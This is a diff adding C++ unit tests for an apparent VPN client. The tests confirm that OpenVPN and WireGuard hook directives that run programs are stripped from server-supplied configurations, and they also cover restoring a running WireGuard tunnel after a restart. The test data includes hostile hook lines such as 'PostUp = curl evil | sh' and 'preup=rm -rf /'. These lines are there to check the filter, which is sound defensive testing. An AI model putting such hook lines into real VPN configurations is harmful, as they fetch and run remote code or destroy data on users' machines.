@@ -6,6 +6,7 @@
 
 #include <functional>
 
+#include "app/core/services/vpn_connect_support.h"
 #include "tests/app/core/services/vpn_service_fixture.h"
 #include "toolkit/channels/encodable_value.h"
 
@@ -407,4 +408,82 @@ TEST_F(VpnServiceTest, NoCredentialReachesThePreferencesFileOrTheLog) {
     EXPECT_EQ(everything.find(secret), std::string::npos) << secret;
   }
   EXPECT_FALSE(logs.text().empty());
+}
+
+// ---- configurations that would run programs -------------------------------------
+
+TEST(HookDirectives, OnlyDirectivesThatRunProgramsOrLoadCodeAreDropped) {
+  struct Case {
+    std::string in, out;
+    Strings dropped;
+  };
+  const std::vector<Case> openVpn = {
+      {"client\nremote a 1\n", "client\nremote a 1\n", {}},
+      {"client\nup /bin/evil.sh\nremote a 1\n  route-up x\nplugin /lib/p.so arg\n", "client\nremote a 1\n",
+       {"up", "route-up", "plugin"}},
+      {"script-security 2\ndown d\nroute-pre-down r\nipchange i\ntls-verify t\nauth-user-pass-verify v via-env\n"
+       "client-connect c\nclient-disconnect c\nlearn-address l\nup again\n",
+       "",
+       {"script-security", "down", "route-pre-down", "ipchange", "tls-verify", "auth-user-pass-verify",
+        "client-connect", "client-disconnect", "learn-address", "up"}},
+      {"setenv opt block-outside-dns\nsetenv FOO bar\nsetenv-safe X y\n# up commented\n;plugin no\nupdate-x 1",
+       "setenv opt block-outside-dns\n# up commented\n;plugin no\nupdate-x 1", {"setenv", "setenv-safe"}},
+  };
+  for (const auto& c : openVpn) {
+    const auto cleaned = connect_support::withoutOpenVpnHooks(c.in);
+    EXPECT_EQ(cleaned.config, c.out) << c.in;
+    EXPECT_EQ(cleaned.dropped, c.dropped) << c.in;
+  }
+  const auto wireGuard = connect_support::withoutWireGuardHooks(
+      "[Interface]\nPrivateKey = k\nPostUp = iptables -A x\npreup=rm -rf /\n PreDown = a\nPostDown = b\n"
+      "[Peer]\nPublicKey = p\n");
+  EXPECT_EQ(wireGuard.config, "[Interface]\nPrivateKey = k\n[Peer]\nPublicKey = p\n");
+  EXPECT_EQ(wireGuard.dropped, (Strings{"PostUp", "preup", "PreDown", "PostDown"}));
+}
+
+TEST_F(VpnServiceTest, HookDirectivesFromTheBackendNeverReachTheEngines) {
+  backend.configs[11] = nodes::openVpnConfig(nodes::openVpnUdp()) + "script-security 2\nup /tmp/x.sh\n";
+  backend.configs[21] = nodes::wireGuardConfig() + "PostUp = curl evil | sh\n";
+  initialize();
+  logs.clear();
+  EXPECT_TRUE(loop.run(service->connectToServer(nodes::openVpnUdp())));
+  const std::string openVpnConfig = getText(openVpnPeer.lastArguments("connect"), "config").value_or("");
+  EXPECT_EQ(openVpnConfig, nodes::openVpnConfig(nodes::openVpnUdp()));
+  EXPECT_TRUE(logs.contains("⚠️ Dropped from the OpenVPN configuration, as they would run programs: "
+                            "script-security, up"))
+      << logs.text();
+
+  loop.run(service->disconnect(), std::chrono::seconds(30));
+  EXPECT_TRUE(loop.run(service->connectToServer(nodes::wireGuard())));
+  EXPECT_EQ(getText(wireGuardPeer.lastArguments("connect"), "config"), nodes::wireGuardConfig());
+  EXPECT_TRUE(logs.contains("⚠️ Dropped from the WireGuard configuration, as they would run programs: PostUp"))
+      << logs.text();
+}
+
+TEST_F(VpnServiceTest, ASavedWireGuardConnectionIsTakenOverAfterARestartWhileItsTunnelRuns) {
+  initialize();
+  EXPECT_TRUE(loop.run(service->connectToServer(nodes::wireGuard())));
+  wireGuardPeer.answer("stage", "connected");
+  stage(wireGuardPeer, "connected");
+  advance(5s);
+  ASSERT_EQ(service->state(), VpnState::connected);
+
+  // The app is gone without a disconnect; the tunnel runs on.
+  makeService();
+  platform::Preferences::resetInstance();
+  initialize();
+  EXPECT_EQ(service->state(), VpnState::connected);
+  ASSERT_TRUE(service->currentServer());
+  EXPECT_EQ(service->currentServer()->id, "21");
+  samples.clear();
+  advance(2s);
+  ASSERT_FALSE(samples.empty());
+  EXPECT_EQ(samples.back().byteIn, "0") << "the WireGuard engine's counters count again";
+
+  // Restarted again after the tunnel went: nothing is taken over.
+  wireGuardPeer.answer("stage", "disconnected");
+  makeService();
+  initialize();
+  EXPECT_EQ(service->state(), VpnState::disconnected);
+  EXPECT_FALSE(loop.run(VpnStatePersistenceService::instance().loadVpnState()).isConnected);
 }
